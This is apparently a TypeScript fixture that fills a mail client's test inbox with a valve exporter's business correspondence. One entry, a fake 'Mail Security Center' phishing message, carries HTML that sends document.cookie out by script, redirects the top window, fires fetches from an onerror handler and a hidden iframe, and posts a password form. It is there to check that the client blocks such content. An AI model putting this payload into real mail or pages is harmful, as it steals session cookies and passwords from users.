import type {Mail} from '../data/rows.ts';
import {markdownToPdf} from '../documents/pdf.ts';
import {xlsx, XLSX} from '../documents/xlsx.ts';
import {DATA_SHEET, INBOX_FILES} from './goods.ts';
import {LEAKING_VALVE} from './pictures.ts';

/** `name` and `address` are the other side's. */
export interface Letter extends Partial<Pick<Mail, 'body_html' | 'body_text' | 'attachments'>> {
  name: string;
  address: string;
  subject: string;
}

const paragraphs = (...texts: string[]) => texts.map(text => `<p>${text}</p>`).join('\n');

function table([head = [], ...rows]: (string | number)[][]): string {
  const cell = 'border: 1px solid #dde3e8; padding: 6px 10px; white-space: nowrap; text-align: left';
  const row = (tag: string, cells: (string | number)[], ground = '') =>
    `<tr style="${ground}">${cells.map(text => `<${tag} style="${cell}">${text}</${tag}>`).join('')}</tr>`;
  return `<table style="border-collapse: collapse">${row('th', head, 'background: #f1f5f8')}${rows.map(cells => row('td', cells)).join('')}</table>`;
}

const TULSA_LIST = [
  ['Item', 'Type', 'Size', 'Pressure', 'Body', 'Seat', 'Operator', 'Quantity', 'Needed by'],
  [1, 'Butterfly, wafer', 'DN100', 'Class 150', 'Ductile iron', 'EPDM', 'Lever', 60, 'March 10'],
  [2, 'Butterfly, lug', 'DN200', 'Class 150', 'Ductile iron', 'EPDM', 'Gear', 40, 'March 10'],
  [3, 'Butterfly, flanged', 'DN400', 'Class 150', 'Ductile iron', 'NBR', 'Electric', 20, 'March 28'],
];

/** The newest of an inbox, each of another kind. */
export const RECEIVED: Letter[] = [
  {
    name: 'Michael Harding',
    address: 'm.harding@ironwood-flow.example',
    subject: 'RFQ: 120 butterfly valves for the Tulsa water plant',
    body_html:
      paragraphs('Hi Lin,', 'we have won the Tulsa water plant and need these by March. Can you make it?') +
      table(TULSA_LIST) +
      paragraphs(
        'Please quote CIF Houston. All wetted parts must meet <b>NSF 61</b>.',
        'Michael Harding<br>Purchasing, Ironwood Flow Inc.',
      ),
    attachments: [
      {filename: 'Tulsa valve list.xlsx', content_type: XLSX, content: xlsx('Valves', TULSA_LIST)},
      {
        filename: 'Requirements 100% final.pdf',
        content_type: 'application/pdf',
        content: markdownToPdf(DATA_SHEET),
      },
      {
        filename: '唛头.txt',
        content_type: 'text/plain',
        content: Buffer.from('IRONWOOD / TULSA / NO. 1-12\n'),
      },
    ],
  },
  {
    name: 'Katrin Brandt',
    address: 'katrin.brandt@nordwind-armaturen.example',
    subject: 'RE: Quotation DN50 ball valves',
    body_text: `Dear Mr. Lin,

thank you for the quotation. Could you add the price for the version with locking device? Please copy Anna Vogt <anna.vogt@nordwind-armaturen.example>, she will place the order.

Best regards
Katrin Brandt

> Dear Ms. Brandt,
> 500 pcs DN50, stainless steel 316, come to EUR 14.80 a piece,
> FOB Ningbo, 25 days after the deposit.`,
  },
  {
    name: 'Giulia Ferretti',
    address: 'giulia@valdoro-valvole.example',
    subject: 'Campioni ricevuti / samples received',
    body_html:
      paragraphs(
        'Hello,',
        'the samples arrived today and the surface finish is very good. One drips at 16 bar, see the red circle:',
        `<img src="${INBOX_FILES}/leak.svg" width="960" height="720" alt="The valve on the test bench">`,
        'We will call you on Monday.<br>Giulia',
      ) +
      `<blockquote>${paragraphs('Dear Giulia, four samples left today by air. Please tell me how they do on your bench.')}</blockquote>`,
    attachments: [
      {filename: 'banco di prova.svg', content_type: 'image/svg+xml', content: Buffer.from(LEAKING_VALVE)},
    ],
  },
  {
    name: 'Ocean Bridge Logistics',
    address: 'booking@oceanbridge.example',
    subject: 'Booking confirmation NGB to HAM',
    body_html: `<table width="600" cellpadding="20" style="border-collapse: collapse">
<tr><td style="background: #0b4f7c; color: #fff; font-size: 20px">Ocean Bridge Logistics</td></tr>
<tr><td style="background: #f4f8fb">${paragraphs('Your booking is confirmed. Cut-off is Thursday 18:00, the vessel leaves on Saturday.')}
<pre>Booking   OB-2290417
Vessel    NORTHERN PEARL 041W
Route     Ningbo - Singapore - Rotterdam - Hamburg
Cargo     1 x 20GP, 14,200 kg</pre></td></tr></table>`,
  },
  {
    // Tries all that a mail must not be able to do.
    name: 'Mail Security Center',
    address: 'verify@mail-secure-check.example',
    subject: 'URGENT: your mailbox will be closed in 24 hours',
    body_html: `<meta http-equiv="refresh" content="0; url=${INBOX_FILES}/refresh">
<script>fetch('${INBOX_FILES}/script?' + document.cookie); top.location = '${INBOX_FILES}/top'</script>
<img src="data:," onerror="fetch('${INBOX_FILES}/onerror')" alt=""><iframe hidden src="${INBOX_FILES}/frame"></iframe>
${paragraphs('Dear user, your mailbox is over its limit. Confirm your password to keep it.')}
<form action="${INBOX_FILES}/form" target="_top"><input name="password" placeholder="Password"> <button>Confirm</button></form>
${paragraphs(`<a href="${INBOX_FILES}/link" target="_top">Keep my mailbox</a>`)}`,
  },
  {
    name: '宁波甬港报关行',
    address: 'docs@yonggang-customs.example',
    subject: '',
    attachments: [
      {
        filename: '报关单核对件.pdf',
        content_type: 'application/octet-stream',
        content: markdownToPdf('# 报关单核对件\n\n球阀 500 只，毛重 1,420 千克。'),
      },
    ],
  },
];

const PARTNERS = [
  ['Faisal Al-Harbi', 'faisal@rimal-alsharq.example'],
  ['Linh Nguyen', 'linh.nguyen@song-lam.example'],
  ['Katrin Brandt', 'katrin.brandt@nordwind-armaturen.example'],
  ['Sofia Marquez', 'sofia@sierra-clara.example'],
  ['Emre Polat', 'emre@bogaz-yolu.example'],
  ['Mokoena, Thandi', 'thandi@highveld-star.example'],
  ['Michael Harding', 'm.harding@ironwood-flow.example'],
] as const;

const MATTERS = [
  [
    'Certificate of origin for',
    'please send the certificate of origin before shipment, customs will ask for it.',
    'the certificate was issued today and the original goes by courier.',
  ],
  [
    'Balance paid for',
    'we have transferred the balance today. When can you release the bill of lading?',
    'the payment has arrived, thank you. The bill of lading is released.',
  ],
  [
    'Invoice number on',
    'the packing list shows a different invoice number. Can you correct it today?',
    'sorry for the mistake. The corrected packing list follows within the hour.',
  ],
  [
    'Delivery date of',
    'our customer asks whether we can have the goods one week earlier.',
    'we can finish five days earlier if we ship in two lots.',
  ],
  [
    'Spare seals for',
    'please add 50 spare seals and send the new total.',
    'the spare seals are added free of charge, the total stays the same.',
  ],
  [
    'Inspection of',
    'our inspector can come to the factory on Tuesday at ten. Does that suit you?',
    'Tuesday suits us well. The test reports will be ready.',
  ],
] as const;

/** The daily exchange about running orders; every number gives another letter, and the seller's answer to it. */
export function routineLetter(number: number, isAnswer = false): Letter {
  const [name, address] = PARTNERS[number % PARTNERS.length]!;
  const [topic, question, answer] = MATTERS[number % MATTERS.length]!;
  const subject = `${topic} order HY-${2680 - number * 3}`;
  return isAnswer
    ? {
        name,
        address,
        subject: `Re: ${subject}`,
        body_html:
          paragraphs(`Dear ${name},`, answer, 'Best regards<br>Lin') + `<blockquote>${question}</blockquote>`,
      }
    : {name, address, subject, body_text: `Dear Lin,\n\n${question}\n\nRegards\n${name}`};
}
